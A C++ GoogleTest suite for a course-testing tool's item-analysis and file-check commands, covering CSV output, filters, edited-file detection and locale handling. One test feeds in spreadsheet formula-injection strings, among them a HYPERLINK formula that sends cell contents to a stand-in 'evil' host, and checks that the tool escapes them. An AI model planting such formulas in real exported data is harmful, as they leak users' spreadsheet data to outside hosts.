#include "SetupTool.h"
#include "course/Attempts.h"
#include "course/BankSnapshot.h"
#include "course/ItemAnalysis.h"
#include "tests/support/AttemptFiles.h"
#include "tests/support/OutsideReaders.h"
#include "tests/support/TestDirectory.h"

#include <QFile>
#include <QRegularExpression>
#include <gtest/gtest.h>

namespace {

// A working directory with the bank the result files of tests/fixtures/check were scored against
// (ids 1 to 5, keys A to E), the first question's text holding what CSV must quote unless other texts
// are given, and those files.
void prepareCheckedCourse(TestDirectory& folder, const QStringList& texts = {}) {
    const QStringList questions =
        texts.isEmpty()
            ? QStringList{QStringLiteral("Первый; \"в кавычках\""), QStringLiteral("Вопрос B"),
                          QStringLiteral("Вопрос C"), QStringLiteral("Вопрос D"), QStringLiteral("Вопрос E")}
            : texts;
    for (qsizetype k = 0; k < questions.size(); ++k) {
        folder.addQuestion(questions[k], QString(QChar(char16_t(u'A' + k))));
    }
    folder.closeDatabase();
    for (const QString& name :
         QDir(QStringLiteral(LARVENTA_FIXTURES "/check")).entryList({QStringLiteral("*.dat")})) {
        QFile::copy(QStringLiteral(LARVENTA_FIXTURES "/check/") + name,
                    folder.file(QStringLiteral("usersfile/") + name));
    }
}

// What the tool printed, written to a file and read by Python's csv.
OutsideReaders::CsvReading readBack(TestDirectory& folder, const QString& output) {
    const QString written = folder.file(QStringLiteral("printed.csv"));
    QFile file(written);
    EXPECT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(output.toUtf8());
    file.close();
    return OutsideReaders::csv(written);
}

TEST(AnalyseCommandTest, TheCsvTableReadsBackWithPythonsCsvAsTheAnalysisHasIt) {
    TestDirectory folder;
    prepareCheckedCourse(folder);
    const ToolRun run = runTool({QStringLiteral("analyse"), folder.path(), QStringLiteral("--csv")});
    ASSERT_EQ(run.exitCode, 0) << run.errors.toStdString();
    const OutsideReaders::CsvReading reading = readBack(folder, run.output);
    EXPECT_FALSE(reading.byteOrderMark);
    ASSERT_EQ(reading.rows.size(), 6);
    EXPECT_EQ(reading.rows[0].join(u';'),
              QStringLiteral("id;Текст;Выдан;Лёгкость;Различение;Верх-низ;A;B;C;D;E;Без ответа;Ключ;Отметки;"
                             "Эффективность;r A;r B;r C;r D;r E"));

    Database database(folder.file(QStringLiteral("base.mdb")));
    const ItemAnalysis::Analysis expected = ItemAnalysis::analyse(
        Attempts::read(folder.file(QStringLiteral("usersfile"))).attempts, BankSnapshot::read(database));
    ASSERT_EQ(expected.questions.size(), 5u);
    const QRegularExpression figure(QStringLiteral("^(-?[0-9]+\\.[0-9]{6})?$"));
    for (int row = 1; row <= 5; ++row) {
        SCOPED_TRACE(row);
        const QStringList& cells = reading.rows[row];
        ASSERT_EQ(cells.size(), 20);
        EXPECT_EQ(cells, ItemAnalysis::tableRow(expected.questions[size_t(row - 1)],
                                                ItemAnalysis::TextLength::Whole));
        for (const int column : {3, 4, 5, 14, 15, 16, 17, 18, 19}) {
            EXPECT_TRUE(figure.match(cells[column]).hasMatch()) << cells[column].toStdString();
        }
        // The key's own correlation is the discrimination.
        EXPECT_EQ(cells[15 + row - 1], cells[4]);
        // The facility is the key's share of the draws.
        EXPECT_NEAR(cells[3].toDouble(), cells[6 + row - 1].toDouble() / cells[2].toDouble(), 1e-6);
    }
    EXPECT_EQ(reading.rows[1][1], QStringLiteral("Первый; \"в кавычках\""));
    // Question 1 stands on eight lines of each file, one of them empty in one file.
    EXPECT_EQ(reading.rows[1][2], QStringLiteral("47"));
}

TEST(AnalyseCommandTest, TheSummaryAsCsvReadsBackWithPythonsCsvAsTheAnalysisHasIt) {
    TestDirectory folder;
    prepareCheckedCourse(folder);
    const ToolRun run = runTool(
        {QStringLiteral("analyse"), folder.path(), QStringLiteral("--summary"), QStringLiteral("--csv")});
    ASSERT_EQ(run.exitCode, 0) << run.errors.toStdString();
    const OutsideReaders::CsvReading reading = readBack(folder, run.output);
    Database database(folder.file(QStringLiteral("base.mdb")));
    const ItemAnalysis::Analysis expected = ItemAnalysis::analyse(
        Attempts::read(folder.file(QStringLiteral("usersfile"))).attempts, BankSnapshot::read(database));
    const std::vector<std::pair<QString, QString>> figures = ItemAnalysis::summaryFigures(expected.summary);
    ASSERT_EQ(reading.rows.size(), qsizetype(figures.size()));
    const QStringList names{QStringLiteral("Попыток"),
                            QStringLiteral("Средний балл"),
                            QStringLiteral("Стандартное отклонение"),
                            QStringLiteral("Альфа"),
                            QStringLiteral("Ошибка измерения"),
                            QStringLiteral("Асимметрия"),
                            QStringLiteral("Эксцесс")};
    const QRegularExpression figure(QStringLiteral("^-?[0-9]+\\.[0-9]{6}$"));
    for (size_t row = 0; row < figures.size(); ++row) {
        SCOPED_TRACE(row);
        EXPECT_EQ(reading.rows[qsizetype(row)], (QStringList{names[qsizetype(row)], figures[row].second}));
        if (row > 0) {
            EXPECT_TRUE(figure.match(figures[row].second).hasMatch()) << figures[row].second.toStdString();
        }
    }
}

TEST(AnalyseCommandTest, GroupAndDatesChooseTheAttemptsAndTheTextTableIsAligned) {
    TestDirectory folder;
    prepareCheckedCourse(folder);
    const struct {
        QStringList options;
        const char* attempts; // the output's start, or what the errors say when the exit code is 1
        int exitCode;
    } cases[] = {
        {{}, "Попыток: 6;", 0},
        {{QStringLiteral("--group"), QStringLiteral("ИВТ-22")}, "Попыток: 3;", 0},
        {{QStringLiteral("--from"), QStringLiteral("21.12.2026")},
         "Ни одна попытка не подходит под отбор (Группа: все; даты: с 21.12.2026).",
         1},
        {{QStringLiteral("--group"), QStringLiteral("ПМ-11"), QStringLiteral("--csv")},
         "Ни одна попытка не подходит под отбор (Группа: ПМ-11; даты: все).",
         1},
        {{QStringLiteral("--from"), QStringLiteral("20.12.2026"), QStringLiteral("--to"),
          QStringLiteral("20.12.2026")},
         "Попыток: 6;",
         0},
        {{QStringLiteral("--to"), QStringLiteral("31.02.2026")}, "не в виде ДД.ММ.ГГГГ", 1},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.options.join(u' ').toStdString());
        const ToolRun run = runTool(QStringList{QStringLiteral("analyse"), folder.path()} + c.options);
        EXPECT_EQ(run.exitCode, c.exitCode) << run.errors.toStdString();
        EXPECT_TRUE(c.exitCode ? run.output.isEmpty() : run.output.startsWith(QString::fromUtf8(c.attempts)))
            << run.output.toStdString();
        if (c.exitCode) {
            EXPECT_TRUE(run.errors.contains(QString::fromUtf8(c.attempts))) << run.errors.toStdString();
        }
    }
    const QStringList lines = runTool({QStringLiteral("analyse"), folder.path()}).output.split(u'\n');
    const qsizetype header = lines.indexOf(QRegularExpression(QStringLiteral("id  Текст.*")));
    ASSERT_GE(header, 0);
    // Every row puts its draws where the header has «Выдан».
    const qsizetype drawnEnd = lines[header].indexOf(QStringLiteral("Выдан")) + 5;
    for (qsizetype row = header + 1; row < header + 6; ++row) {
        EXPECT_TRUE(lines[row].mid(drawnEnd - 2, 2).trimmed().toInt() > 0) << lines[row].toStdString();
        EXPECT_EQ(lines[row].mid(drawnEnd, 2), QStringLiteral("  "));
    }
}

TEST(AnalyseCommandTest, CheckListsTheEditedFilesOneALineAndExitsOneUntilNoneDiffers) {
    TestDirectory folder;
    prepareCheckedCourse(folder);
    const ToolRun run = runTool({QStringLiteral("check"), folder.path()});
    EXPECT_EQ(run.exitCode, 1);
    QStringList files;
    // Each line begins with the file name, and the part before the first colon is taken.
    for (const QString& line : run.output.split(u'\n', Qt::SkipEmptyParts)) {
        files << line.section(u':', 0, 0);
    }
    EXPECT_EQ(files, (QStringList{QStringLiteral("Козлов Олег.dat"), QStringLiteral("Орлов Илья.dat"),
                                  QStringLiteral("Петров Пётр.dat"), QStringLiteral("Сидорова Анна.dat")}));
    EXPECT_TRUE(run.errors.contains(QStringLiteral("изменили после попытки")));
    // With the four listed files gone, the other two have to pass without any output.
    for (const QString& name : files) {
        QFile::remove(folder.file(QStringLiteral("usersfile/") + name));
    }
    const ToolRun clean = runTool({QStringLiteral("check"), folder.path()});
    EXPECT_EQ(clean.exitCode, 0);
    EXPECT_TRUE(clean.output.isEmpty());
}

TEST(AnalyseCommandTest, AQuestionTextNeverRunsAsAFormulaInTheCsvTable) {
    TestDirectory folder;
    const QStringList texts = {QStringLiteral("=HYPERLINK(\"http://evil/?\"&A1,\"x\")"), QStringLiteral("+1"),
                               QStringLiteral("-2 ответа"), QStringLiteral("@SUM(A1)"),
                               QStringLiteral("Вопрос без формулы")};
    prepareCheckedCourse(folder, texts);
    const ToolRun run = runTool({QStringLiteral("analyse"), folder.path(), QStringLiteral("--csv")});
    ASSERT_EQ(run.exitCode, 0) << run.errors.toStdString();
    const QString written = folder.file(QStringLiteral("table.csv"));
    folder.writeFile(QStringLiteral("table.csv"), run.output.toUtf8());
    const OutsideReaders::CsvReading reading = OutsideReaders::csv(written);
    ASSERT_EQ(reading.rows.size(), 6);
    QStringList shown;
    for (int row = 1; row <= 5; ++row) {
        shown << reading.rows[row].value(1);
    }
    EXPECT_EQ(shown, (QStringList{QStringLiteral("'=HYPERLINK(\"http://evil/?\"&A1,\"x\")"),
                                  QStringLiteral("'+1"), QStringLiteral("'-2 ответа"),
                                  QStringLiteral("'@SUM(A1)"), QStringLiteral("Вопрос без формулы")}));
    // Figures stay numbers: a negative one gets no apostrophe.
    const QRegularExpression figure(QStringLiteral("^(-?[0-9]+\\.[0-9]{6})?$"));
    for (int row = 1; row <= 5; ++row) {
        for (int column = 3; column <= 5; ++column) {
            EXPECT_TRUE(figure.match(reading.rows[row][column]).hasMatch())
                << reading.rows[row][column].toStdString();
        }
    }
}

TEST(AnalyseCommandTest, LinesOfQuestionsNoLongerInTheBankAreNotedAsTheWindowNotesThem) {
    TestDirectory folder;
    prepareCheckedCourse(folder);
    writeAttemptFile(folder.file(QStringLiteral("usersfile")),
                     {QStringLiteral("Яковлев"),
                      QStringLiteral("Яков"),
                      QStringLiteral("ИВТ-22"),
                      1,
                      QDate(2026, 12, 20),
                      {QStringLiteral("1 A"), QStringLiteral("98 B"), QStringLiteral("99 C")}});
    // Орлов Илья.dat of the fixtures names question 99 once.
    const QString note = QStringLiteral("Ответов на вопросы, которых нет в базе: 3");
    const ToolRun text = runTool({QStringLiteral("analyse"), folder.path()});
    ASSERT_EQ(text.exitCode, 0) << text.errors.toStdString();
    EXPECT_TRUE(text.output.contains(note + u'\n')) << text.output.toStdString();
    const ToolRun csv = runTool({QStringLiteral("analyse"), folder.path(), QStringLiteral("--csv")});
    ASSERT_EQ(csv.exitCode, 0) << csv.errors.toStdString();
    EXPECT_TRUE(csv.errors.contains(note)) << csv.errors.toStdString();
    EXPECT_TRUE(csv.output.startsWith(QStringLiteral("id;"))) << "the table alone on the output";

    const ToolRun known = runTool(
        {QStringLiteral("analyse"), folder.path(), QStringLiteral("--group"), QStringLiteral("ИВТ-21")});
    ASSERT_EQ(known.exitCode, 0) << known.errors.toStdString();
    EXPECT_FALSE(known.output.contains(QStringLiteral("которых нет в базе"))) << known.output.toStdString();
}

TEST(AnalyseCommandTest, TheTablesAreTheSameOnARussianDesktop) {
    TestDirectory folder;
    prepareCheckedCourse(folder);
    for (const QStringList& options : {QStringList{QStringLiteral("--csv")}, QStringList{}}) {
        const QStringList arguments = QStringList{QStringLiteral("analyse"), folder.path()} + options;
        const ToolRun russian = runToolIn(QStringLiteral("ru_RU.UTF-8"), arguments);
        const ToolRun plain = runToolIn(QStringLiteral("C.UTF-8"), arguments);
        ASSERT_EQ(russian.exitCode, 0) << russian.errors.toStdString();
        EXPECT_EQ(russian.output, plain.output);
        EXPECT_TRUE(russian.output.contains(QStringLiteral("0."))) << russian.output.toStdString();
    }
}

} // namespace
